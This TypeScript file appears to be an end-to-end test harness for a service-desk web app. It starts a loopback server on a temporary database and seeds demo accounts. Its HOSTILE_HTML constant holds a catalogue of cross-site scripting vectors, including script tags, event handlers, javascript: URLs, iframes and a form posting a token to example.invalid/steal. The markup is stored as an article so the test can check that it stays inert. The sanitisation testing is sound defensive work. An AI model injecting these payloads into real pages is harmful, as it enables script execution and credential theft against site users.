// The stand-in server for the browser tests: a fresh database in a temporary folder, the web build
// at "/", on loopback. The flows read the demo data they need from the same database.
import { mkdtempSync, rmSync } from 'node:fs';
import net from 'node:net';
import os from 'node:os';
import path from 'node:path';

import { isoTime } from '../server/db';
import { API_PATH, startServer, type BuiltServer, type RunningServer } from '../server/index';
import type { Account } from './app';
import { ensureWebBuild, ROOT } from './web_build';

/** A fixed port keeps the build (which holds the server address) cached between runs. */
const DEFAULT_PORT = 48517;
const DEMO_PASSWORD = 'kelmoor-e2e-demo-pass';

export interface DemoAccount extends Account {
  email: string;
  firstName: string;
  lastName: string;
  roleName: string;
  permissions: string[];
  mode: string;
}

export interface HostileArticle {
  id: number;
  title: string;
}

export interface TestServer {
  /** Where the page is served, e.g. http://127.0.0.1:48517 */
  origin: string;
  apiUrl: string;
  /** The web build the server serves. */
  webRoot: string;
  /** Every demo account, the directory one included. */
  accounts: DemoAccount[];
  account(mode: string): DemoAccount;
  directoryAccount(): DemoAccount;
  hostileArticle: HostileArticle;
  query<T>(sql: string, ...params: unknown[]): T[];
  assignedTicket(
    technician: DemoAccount,
    requester: DemoAccount,
  ): { id: number; ticketNumber: string; subject: string; status: string };
  someArticle(): { title: string; searchWord: string };
  unreadNotifications(user: DemoAccount): { id: number; userId: number; title: string }[];
  someConversation(user: DemoAccount): { id: number; otherName: string; lastMessage: string };
  firstVisit(technician: DemoAccount): { id: number; title: string };
  /** Ends the account's sessions on the server, as an expiry or a revocation would. */
  endSessions(account: DemoAccount): void;
  stop(): Promise<void>;
}

// Each payload that runs adds its name to window.__pwned; the flow expects the list to stay empty.
const mark = (name: string) => `(window.__pwned=window.__pwned||[]).push('${name}')`;
export const HOSTILE_HTML = `<p>Safe text before the tricks.</p>
<script>${mark('script')}</script>
<img src="/missing-picture.png" onerror="${mark('img onerror')}">
<p onmouseover="${mark('mouseover')}" onclick="${mark('click')}">Hover and tap here</p>
<a href="javascript:${mark('javascript link')}">Click me</a>
<a href="https://example.invalid/phish" target="_blank">Plain link</a>
<iframe src="javascript:parent.${mark('iframe')}"></iframe>
<iframe srcdoc="<script>parent.${mark('srcdoc')}</script>"></iframe>
<form action="https://example.invalid/steal" method="post"><input name="secret" value="token"><button type="submit">Send form</button></form>
<svg onload="${mark('svg onload')}"><circle r="4"></circle></svg>
<object data="javascript:${mark('object')}"></object>
<embed src="javascript:${mark('embed')}">
<meta http-equiv="refresh" content="0;url=https://example.invalid/">
<base href="https://example.invalid/">
<style>body { display: none !important; }</style>
<div style="position:fixed;inset:0;background:url(javascript:${mark('css url')})">Style trick</div>
<details open ontoggle="${mark('ontoggle')}"><summary>Details</summary></details>
<p>Safe text after the tricks.</p>`;

interface ReservedPort {
  port: number;
  /** Whether it is the configured port, whose build is kept for the next run. */
  usual: boolean;
  release(): Promise<void>;
}

/** Holds the port while the web build runs, so that a second run picks another one. */
function reserve(port: number): Promise<ReservedPort | undefined> {
  return new Promise((resolve) => {
    const holder = net.createServer();
    holder.once('error', () => resolve(undefined));
    holder.listen({ host: '127.0.0.1', port }, () => {
      const address = holder.address();
      resolve({
        port: typeof address === 'object' && address ? address.port : port,
        usual: port !== 0,
        release: () => new Promise((done) => holder.close(() => done())),
      });
    });
  });
}

async function reservePort(): Promise<ReservedPort> {
  const wanted = Number(process.env.E2E_PORT ?? DEFAULT_PORT);
  if (!Number.isInteger(wanted) || wanted <= 0 || wanted > 65535) {
    throw new Error(`E2E_PORT is not a port: ${process.env.E2E_PORT}`);
  }
  const usual = await reserve(wanted);
  if (usual) return usual;
  // Another run holds the usual port: build for a free one instead (not cached for next time).
  const other = await reserve(0);
  if (!other) throw new Error('no free port on 127.0.0.1');
  console.log(`port ${wanted} is taken; using ${other.port}`);
  return other;
}

function insertHostileArticle(server: BuiltServer, now: number): HostileArticle {
  const title = 'Hostile markup check';
  const at = isoTime(now);
  const result = server.db
    .prepare(
      `INSERT INTO kb_articles (title, summary, content, content_text, category_id, is_published, created_at, updated_at)
       VALUES (?, ?, ?, ?, NULL, 1, ?, ?)`,
    )
    .run(
      title,
      'Markup that must stay inert.',
      HOSTILE_HTML,
      'Safe text before the tricks. Safe text after the tricks.',
      at,
      at,
    );
  return { id: Number(result.lastInsertRowid), title };
}

function demoAccounts(server: BuiltServer, password: string): DemoAccount[] {
  const seeded = server.seeded?.accounts ?? [];
  return seeded.map((a) => {
    const row = server.db
      .prepare<
        [string, string],
        {
          email: string;
          first_name: string;
          last_name: string;
          name: string;
          permissions: string;
          dashboard_mode: string;
        }
      >(
        `SELECT u.email, u.first_name, u.last_name, r.name, r.permissions, r.dashboard_mode
         FROM users u JOIN roles r ON r.id = u.role_id
         WHERE u.email = ? OR u.email = (SELECT email FROM directory_accounts WHERE username = ?)`,
      )
      .get(a.identifier, a.identifier);
    if (!row) throw new Error(`demo account ${a.identifier} is not in the database`);
    const permissions: unknown = JSON.parse(row.permissions);
    return {
      identifier: a.identifier,
      password,
      method: a.method,
      email: row.email,
      firstName: row.first_name,
      lastName: row.last_name,
      roleName: row.name,
      permissions: Array.isArray(permissions) ? permissions.map(String) : [],
      mode: row.dashboard_mode,
    };
  });
}

export async function startTestServer(): Promise<TestServer> {
  const reserved = await reservePort();
  const port = reserved.port;
  const origin = `http://127.0.0.1:${port}`;
  const apiUrl = `${origin}${API_PATH}`;
  const webRoot = path.join(ROOT, 'e2e', 'artifacts', reserved.usual ? 'web' : `web-${port}`);
  try {
    ensureWebBuild(apiUrl, webRoot);
  } finally {
    await reserved.release();
  }
  const folder = mkdtempSync(path.join(os.tmpdir(), 'kelmoor-e2e-'));
  let built: RunningServer;
  try {
    built = await startServer({
      host: '127.0.0.1',
      port,
      dataFile: path.join(folder, 'servicedesk.sqlite'),
      settings: { demoPassword: DEMO_PASSWORD, publicApiUrl: apiUrl, webRoot },
    });
  } catch (e) {
    rmSync(folder, { recursive: true, force: true });
    throw e;
  }
  const accounts = demoAccounts(built, DEMO_PASSWORD);
  const hostileArticle = insertHostileArticle(built, Date.now());
  const query = <T>(sql: string, ...params: unknown[]): T[] =>
    built.db.prepare<unknown[], T>(sql).all(...params);
  const idOf = (account: DemoAccount): number => {
    const row = query<{ id: number }>('SELECT id FROM users WHERE email = ?', account.email)[0];
    if (!row) throw new Error(`no user ${account.email}`);
    return row.id;
  };

  return {
    origin,
    apiUrl,
    webRoot,
    accounts,
    account(mode) {
      const found = accounts.find((a) => a.mode === mode && a.method === 'local');
      if (!found) throw new Error(`no local demo account in mode ${mode}`);
      return found;
    },
    directoryAccount() {
      const found = accounts.find((a) => a.method === 'ldap');
      if (!found) throw new Error('no directory demo account');
      return found;
    },
    hostileArticle,
    query,
    assignedTicket(technician, requester) {
      const tech = idOf(technician);
      const own = idOf(requester);
      const pickSql = `SELECT t.id, t.ticket_number AS ticketNumber, t.subject, t.status FROM tickets t
        WHERE t.requester_id = ? AND t.status IN ('open', 'in_progress')
          AND EXISTS (SELECT 1 FROM ticket_assignees a WHERE a.ticket_id = t.id AND a.user_id = ?)
        ORDER BY t.id DESC LIMIT 1`;
      let found = query<{ id: number; ticketNumber: string; subject: string; status: string }>(
        pickSql,
        own,
        tech,
      )[0];
      if (!found) {
        // The demo data gave the technician none of this requester's open tickets: hand one over.
        const ticket = query<{ id: number }>(
          "SELECT id FROM tickets WHERE requester_id = ? AND status IN ('open', 'in_progress') ORDER BY id DESC LIMIT 1",
          own,
        )[0];
        if (!ticket) throw new Error('the requester has no open ticket');
        built.db
          .prepare('INSERT OR IGNORE INTO ticket_assignees (ticket_id, user_id) VALUES (?, ?)')
          .run(ticket.id, tech);
        found = query<{ id: number; ticketNumber: string; subject: string; status: string }>(
          pickSql,
          own,
          tech,
        )[0];
      }
      return found;
    },
    someArticle() {
      const row = query<{ title: string }>(
        'SELECT title FROM kb_articles WHERE is_published = 1 AND id <> ? ORDER BY title LIMIT 1',
        hostileArticle.id,
      )[0];
      if (!row) throw new Error('no knowledge article');
      const searchWord = row.title.split(/\s+/).reduce((a, b) => (b.length > a.length ? b : a), '');
      return { title: row.title, searchWord };
    },
    unreadNotifications(user) {
      return query<{ id: number; userId: number; title: string }>(
        'SELECT id, user_id AS userId, title FROM notifications WHERE user_id = ? AND read_at IS NULL ORDER BY id DESC',
        idOf(user),
      );
    },
    someConversation(user) {
      const me = idOf(user);
      const row = query<{ id: number; first_name: string; last_name: string }>(
        `SELECT c.id, u.first_name, u.last_name FROM conversations c
         JOIN users u ON u.id = CASE WHEN c.user_a = ? THEN c.user_b ELSE c.user_a END
         WHERE ? IN (c.user_a, c.user_b)
         ORDER BY (SELECT MAX(m.id) FROM chat_messages m WHERE m.conversation_id = c.id) DESC LIMIT 1`,
        me,
        me,
      )[0];
      if (!row) throw new Error(`${user.email} has no conversation`);
      const last = query<{ message: string }>(
        'SELECT message FROM chat_messages WHERE conversation_id = ? ORDER BY id DESC LIMIT 1',
        row.id,
      )[0];
      return {
        id: row.id,
        otherName: `${row.first_name} ${row.last_name}`.trim(),
        lastMessage: last?.message ?? '',
      };
    },
    firstVisit(technician) {
      const row = query<{ id: number; subject: string }>(
        'SELECT id, subject FROM field_visits WHERE technician_id = ? ORDER BY scheduled_at, id LIMIT 1',
        idOf(technician),
      )[0];
      if (!row) throw new Error(`${technician.email} has no field visit`);
      return { id: row.id, title: row.subject };
    },
    endSessions(account) {
      built.db.prepare('DELETE FROM auth_tokens WHERE user_id = ?').run(idOf(account));
    },
    async stop() {
      await built.close().catch(() => undefined);
      rmSync(folder, { recursive: true, force: true });
      // A build for a one-off port is never used again.
      if (!reserved.usual) rmSync(webRoot, { recursive: true, force: true });
    },
  };
}
